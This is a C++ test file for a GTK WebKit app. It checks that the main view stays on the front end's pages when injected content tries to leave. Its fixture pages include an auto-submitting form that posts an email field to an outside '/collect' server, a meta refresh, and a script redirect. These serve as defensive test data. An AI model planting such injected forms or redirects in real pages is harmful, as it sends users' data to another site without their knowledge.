// The main view keeps to the front end's pages: an injected form, meta
// refresh or script cannot move it to another site.
#include "gtk_fixture.h"
#include "platform/gtk/main_window.h"

namespace gw::test {
namespace {

using namespace std::chrono_literals;

// Each test drives a bare WebKit view of its own, confined by keep_to_front_end to the address of
// /app, against two local servers: the inherited one plays the front end, and outside plays the
// foreign site.
class MainViewTest : public BrowserViewsTest {
 protected:
  void SetUp() override {
    BrowserViewsTest::SetUp();
    // A skip raised in the base SetUp only returns from that function, so it is checked here
    // before any WebKit object is built.
    if (IsSkipped()) return;
    context = glib::adopt(webkit_web_context_new());
    session = glib::adopt(webkit_network_session_new_ephemeral());
    // A new widget starts with a floating reference. Sinking it makes the fixture an owner, and
    // TearDown gives that reference back.
    view = WEBKIT_WEB_VIEW(g_object_ref_sink(
        g_object_new(WEBKIT_TYPE_WEB_VIEW, "web-context", context.get(), "network-session", session.get(), nullptr)));
    // The front end served by the test server, as in development.
    platform::gtk::keep_to_front_end(view, server.url("/app"));
  }
  void TearDown() override {
    // TearDown also runs after a skipped SetUp, when view is still null.
    if (view != nullptr) g_object_unref(view);
    BrowserViewsTest::TearDown();
  }

  void add_pages() override {
    BrowserViewsTest::add_pages();
    const std::string away = outside.url("/collect");
    server.page("/app", "<!doctype html><html><head><title>App</title></head><body>app</body></html>");
    server.page("/form",
                "<!doctype html><html><head><title>Form</title></head><body><form id=\"f\" method=\"post\" "
                "action=\"" +
                    away +
                    "\"><input name=\"email\" value=\"me@example.com\"></form>"
                    "<script>document.getElementById('f').submit();</script></body></html>");
    server.page("/meta", "<!doctype html><html><head><title>Meta</title><meta http-equiv=\"refresh\" content=\"0;url=" +
                             away + "\"></head><body>meta</body></html>");
    server.page("/script",
                "<!doctype html><html><head><title>Script</title><script>setTimeout(() => "
                "{ location.href = '" +
                    away + "'; }, 50);</script></head><body>script</body></html>");
    outside.page("/collect", "<!doctype html><html><head><title>Collected</title></head><body>got it</body></html>");
  }

  // Loads `path` of the front end and answers the address shown a while later.
  std::string settle_on(const std::string& path) {
    bool finished = false;
    gulong handler =
        g_signal_connect(view, "load-changed", G_CALLBACK(+[](WebKitWebView*, WebKitLoadEvent e, gpointer done) {
                           if (e == WEBKIT_LOAD_FINISHED) *static_cast<bool*>(done) = true;
                         }),
                         &finished);
    webkit_web_view_load_uri(view, server.url(path).c_str());
    EXPECT_TRUE(spin_until([&] { return finished; })) << path;
    // The handler holds a pointer to the local finished, so it must be gone before this function
    // returns; a later load would otherwise write to a dead variable.
    g_signal_handler_disconnect(view, handler);
    // The page's attempt to leave may come after its own load has finished, as with the 50 ms
    // timer in /script. The pause gives it time to happen before the address is read.
    spin_for(1500ms);
    const char* uri = webkit_web_view_get_uri(view);
    return uri != nullptr ? uri : "";
  }

  PageServer outside;  // another site
  glib::Owned<WebKitWebContext> context;
  glib::Owned<WebKitNetworkSession> session;
  WebKitWebView* view = nullptr;
};

TEST_F(MainViewTest, InjectedFormsRefreshesAndScriptsGoNowhere) {
  for (const char* path : {"/form", "/meta", "/script"}) {
    EXPECT_EQ(settle_on(path), server.url(path)) << path;
  }
  // The address alone would not show a request that was sent and then dropped, so the other
  // server's count is checked too.
  EXPECT_EQ(outside.requests_to("/collect"), 0) << "the other site heard nothing";
  // The front end's own pages still open.
  EXPECT_EQ(settle_on("/app"), server.url("/app"));
}

}  // namespace
}  // namespace gw::test
